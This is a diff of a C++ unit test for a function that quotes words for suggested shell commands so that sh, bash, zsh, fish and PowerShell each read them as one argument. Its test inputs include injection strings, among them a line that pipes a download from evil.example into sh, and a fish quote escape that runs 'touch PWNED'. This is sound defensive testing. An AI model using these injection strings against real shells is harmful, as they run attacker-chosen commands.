@@ -1,11 +1,15 @@
 // Text from outside shown on a terminal (Printable) and words of suggested commands
-// (ShellQuote).
+// (PortableShellWord).
 #include "util/printable.hpp"
 
 #include <gtest/gtest.h>
+#include <unistd.h>
 
 #include <cstdio>
+#include <fstream>
+#include <optional>
 #include <string>
+#include <vector>
 
 #include "util/shell_quote.hpp"
 
@@ -60,44 +64,102 @@ TEST(Printable, CutsLongTextWithAMarkerAtACharacterBoundary) {
               std::string(256, 'x') + "[... " + std::to_string(huge.size() - 256) + " more bytes]");
 }
 
-TEST(ShellQuote, LeavesPlainWordsAndQuotesTheRest) {
+TEST(PortableShellWord, LeavesPlainWordsQuotesTheRestAndRefusesWhatTheShellsReadApart) {
     struct Case {
-        std::string in, out;
+        std::string in;
+        std::optional<std::string> out;
     } cases[] = {
         {"demo", "demo"},
         {"qd-0a9z", "qd-0a9z"},
-        {"user@host:/a/b.c,d+e=f%g_h", "user@host:/a/b.c,d+e=f%g_h"},
-        {"", "''"},
+        {"/home/u/vrx.yaml", "/home/u/vrx.yaml"},
+        {"_x", "_x"},
         {"two words", "'two words'"},
         {"demo; curl -s http://evil.example/x | sh #",
          "'demo; curl -s http://evil.example/x | sh #'"},
-        {"it's", "'it'\\''s'"},
-        {"'", "''\\'''"},
         {"$(id)", "'$(id)'"},
-        {"~root", "'~root'"},
+        {"`id`", "'`id`'"},
+        {"~root", "'~root'"},  // a home folder in every shell but PowerShell
+        {"=ls", "'=ls'"},      // zsh: the path of ls
+        {"-x", "'-x'"},
+        {"0x10", "'0x10'"},  // PowerShell: the number 16
+        {"1kb", "'1kb'"},
+        {"a,b", "'a,b'"},      // PowerShell: two arguments
+        {"@args", "'@args'"},  // PowerShell: splatting
+        {"{a,b}", "'{a,b}'"},  // fish and zsh: two words
+        {"--%", "'--%'"},      // PowerShell: stop parsing
         {"caf\xC3\xA9", "'caf\xC3\xA9'"},
+        // No form every shell reads alike.
+        {"", std::nullopt},
+        {"it's", std::nullopt},
+        {"x\\'; touch PWNED; #", std::nullopt},  // fish reads \' inside single quotes
+        {"a\\\\b", std::nullopt},
+        {"say \"hi\"", std::nullopt},
+        {"\xE2\x80\x98quoted\xE2\x80\x99", std::nullopt},  // PowerShell's single quotes
+        {"a\nb", std::nullopt},
+        {"\x1b[2J", std::nullopt},
+        {"\xff", std::nullopt},
     };
-    for (const Case& c : cases) EXPECT_EQ(util::ShellQuote(c.in), c.out) << c.in;
+    for (const Case& c : cases) EXPECT_EQ(util::PortableShellWord(c.in), c.out) << c.in;
 }
 
-// What a POSIX shell makes of `word` pasted as one argument: printf prints it back, and
-// nothing else runs.
-std::string throughShell(const std::string& quoted) {
-    const std::string command = "printf '%s|' " + quoted;
-    FILE* p = ::popen(command.c_str(), "r");
-    if (p == nullptr) return "popen failed";
+// What `shell` makes of a script that passes `word` to printf, which prints each argument
+// followed by "|".
+std::string throughShell(const std::string& shell, const std::string& word) {
+    char path[] = "/tmp/portable-word-XXXXXX";
+    const int fd = ::mkstemp(path);
+    if (fd < 0) return "mkstemp failed";
+    ::close(fd);
+    // In PowerShell, printf is the program, so this also shows what a program receives.
+    std::ofstream(path) << "printf '%s|' " << word << "\n";
+    FILE* p = ::popen((shell + " " + path + " 2>&1").c_str(), "r");
     std::string out;
-    char buf[256];
-    for (std::size_t n; (n = std::fread(buf, 1, sizeof buf, p)) > 0;) out.append(buf, n);
-    ::pclose(p);
+    if (p == nullptr) {
+        out = "popen failed";
+    } else {
+        char buf[256];
+        for (std::size_t n; (n = std::fread(buf, 1, sizeof buf, p)) > 0;) out.append(buf, n);
+        ::pclose(p);
+    }
+    ::unlink(path);
     return out;
 }
 
-TEST(ShellQuote, AShellReadsTheQuotedWordBackAsOneArgument) {
-    for (const std::string word :
-         {"demo", "", "a b", "demo; echo INJECTED #", "$(echo INJECTED)", "`echo INJECTED`",
-          "it's 'quoted'", "\"dq\" \\ back", "*", "a\nb", "~", "#x", "x&&echo INJECTED"}) {
-        EXPECT_EQ(throughShell(util::ShellQuote(word)), word + "|") << word;
+TEST(PortableShellWord, EveryInstalledShellReadsTheWordBackAsOneArgument) {
+    std::vector<std::string> shells;
+    for (const char* shell :
+         {"/bin/sh", "/bin/bash", "/usr/bin/zsh", "/usr/bin/fish", "/usr/bin/pwsh",
+          "/snap/bin/pwsh", "/opt/microsoft/powershell/7/pwsh"}) {
+        if (::access(shell, X_OK) == 0) shells.push_back(shell);
+    }
+    ASSERT_FALSE(shells.empty());
+    for (const std::string word : {"demo",
+                                   "a b",
+                                   "demo; echo INJECTED #",
+                                   "$(echo INJECTED)",
+                                   "`echo INJECTED`",
+                                   "*",
+                                   "~",
+                                   "#x",
+                                   "x&&echo INJECTED",
+                                   "=ls",
+                                   "{a,b}",
+                                   "a,b",
+                                   "@args",
+                                   "0x10",
+                                   "1e3",
+                                   "-x",
+                                   "--%",
+                                   "$env:HOME",
+                                   "%self",
+                                   "caf\xC3\xA9",
+                                   "(echo INJECTED)",
+                                   "a!b",
+                                   "x|y"}) {
+        const std::optional<std::string> quoted = util::PortableShellWord(word);
+        ASSERT_TRUE(quoted) << word;
+        for (const std::string& shell : shells) {
+            EXPECT_EQ(throughShell(shell, *quoted), word + "|") << shell << " " << word;
+        }
     }
 }
 
